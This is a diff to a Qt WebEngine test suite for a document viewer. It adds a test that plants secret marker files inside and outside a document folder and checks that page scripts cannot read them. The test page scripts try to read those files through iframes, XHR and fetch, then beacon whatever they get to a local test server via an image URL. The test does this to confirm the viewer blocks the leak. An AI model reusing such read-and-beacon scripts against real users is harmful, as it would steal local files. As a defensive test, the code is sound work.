@@ -8,6 +8,7 @@
 #include "formlayout.h"
 #include "pagescheme.h"
 #include "statusmessagestrip.h"
+#include "testhttpserver.h"
 #include "workbenchactions.h"
 #include "workbenchfixture.h"
 #include "xmlcommands.h"
@@ -37,6 +38,7 @@
 #include <QTest>
 #include <QTimer>
 #include <QToolButton>
+#include <QUrl>
 #include <QWebEnginePage>
 
 #include <unistd.h>
@@ -82,9 +84,12 @@ void WriteFile(const QString &path, const QByteArray &bytes)
         qFatal("cannot write the fixture %s", qPrintable(path));
 }
 
-// A document's folder "dokument" in a parent folder: pictures beside the document, below it
-// and outside it, a sibling folder whose name begins like the document's, and links that lead
-// in and out.
+const QByteArray kSecretOutside = "GEHEIM-AUSSEN-4711";
+const QByteArray kSecretInside = "GEHEIM-INNEN-4712";
+
+// A document's folder "dokument" in a parent folder: pictures and secrets beside the document,
+// below it and outside it, a sibling folder whose name begins like the document's, and links
+// that lead in and out.
 void MakeFolderTree(const QString &root)
 {
     QDir(root).mkpath(QStringLiteral("dokument/unten"));
@@ -93,6 +98,8 @@ void MakeFolderTree(const QString &root)
     picture.fill(Qt::red);
     for (const char *name : {"aussen.png", "dokument/bild.png", "dokument/unten/bild.png", "dokument-zwei/bild.png"})
         picture.save(root + u'/' + QLatin1String(name));
+    WriteFile(root + QStringLiteral("/geheim.txt"), kSecretOutside);
+    WriteFile(root + QStringLiteral("/dokument/geheim.txt"), kSecretInside);
     WriteFile(root + QStringLiteral("/dokument/gestalt.css"), "p { color: rgb(1, 2, 3); }");
     QFile::link(QStringLiteral("../aussen.png"), root + QStringLiteral("/dokument/link-aussen.png"));
     QFile::link(QStringLiteral("bild.png"), root + QStringLiteral("/dokument/link-innen.png"));
@@ -364,6 +371,49 @@ private Q_SLOTS:
         show(QStringLiteral("<img id=\"bild\" src=\"%1\">").arg(source));
         view->setDocumentFolder(QString());
         QCOMPARE(js(QStringLiteral("document.getElementById('bild').naturalWidth")).toInt(), shown ? 4 : 0);
+    }
+
+    // A page's script may try every way to read a file, beside the page or outside its folder,
+    // and send what it got to a server: the server never sees a file's text. The last row shows
+    // that the way to the server is open.
+    void pageScriptsSendNoFileText_data()
+    {
+        QTest::addColumn<QString>("body");
+        QTest::addColumn<QString>("arrives");
+        const QString frame = QStringLiteral(
+            "<iframe id=\"f\" src=\"%1\"></iframe><script>document.getElementById('f').onload = function () {"
+            " var t; try { t = this.contentDocument.body.innerText; } catch (e) { t = 'verweigert'; } report(t); };"
+            "</script>");
+        const QString xhr = QStringLiteral(
+            "<script>var x = new XMLHttpRequest(); x.onload = () => report(x.responseText);"
+            " x.onerror = () => report('verweigert'); x.open('GET', '%1'); x.send();</script>");
+        const QString fetch = QStringLiteral(
+            "<script>fetch('%1').then(r => r.text()).then(report, () => report('verweigert'));</script>");
+        for (const auto &[name, source] : {std::pair{"beside", "geheim.txt"}, std::pair{"outside", "../geheim.txt"}}) {
+            QTest::addRow("frame %s", name) << frame.arg(QLatin1String(source)) << QString();
+            QTest::addRow("XHR %s", name) << xhr.arg(QLatin1String(source)) << QString();
+            QTest::addRow("fetch %s", name) << fetch.arg(QLatin1String(source)) << QString();
+        }
+        QTest::newRow("the page's own text")
+            << QStringLiteral("<p id=\"t\">SICHTBAR</p><script>report(document.getElementById('t').textContent);</script>")
+            << QStringLiteral("SICHTBAR");
+    }
+    void pageScriptsSendNoFileText()
+    {
+        QFETCH(QString, body);
+        QFETCH(QString, arrives);
+        TestHttpServer server;
+        const QString report = QStringLiteral(
+            "<script>var reported = false; function report(t) { if (reported) return; reported = true;"
+            " new Image().src = '%1/bericht?' + encodeURIComponent(String(t)); }"
+            " setTimeout(() => report('keine Antwort'), 3000);</script>").arg(server.address());
+        view->setDocumentFolder(inTree(QStringLiteral("dokument")));
+        show(report + body);
+        view->setDocumentFolder(QString());
+        QTRY_COMPARE_WITH_TIMEOUT(server.requestedPaths.size(), 1, 10000);
+        const QString received = QUrl::fromPercentEncoding(server.requestedPaths.first().toLatin1());
+        QVERIFY2(!received.contains(QLatin1String("GEHEIM")), qPrintable(received));
+        QVERIFY2(received.contains(arrives), qPrintable(received));
     }
 
     // Links to the web and to mail addresses go to the desktop; '#' links stay in the page.
